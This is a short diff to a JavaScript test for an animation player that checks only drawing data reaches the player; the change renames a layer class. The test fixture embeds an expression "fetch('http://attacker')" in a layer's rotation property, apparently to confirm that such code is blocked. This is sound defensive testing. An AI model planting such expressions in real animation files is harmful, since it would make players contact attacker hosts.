@@ -134,7 +134,7 @@ describe('only the drawing of an animation goes on to the player', () => {
     const layer = {
       ...shapeLayer,
       ln: 'hostUi',
-      cl: 'orv-header',
+      cl: 'header',
       masksProperties: [mask],
       ks: { ...shapeLayer.ks, r: { a: 0, k: 0, x: "fetch('http://attacker')" } },
       shapes: [{ ...shapeLayer.shapes[0], ln: 'id2', cl: 'c2' }],
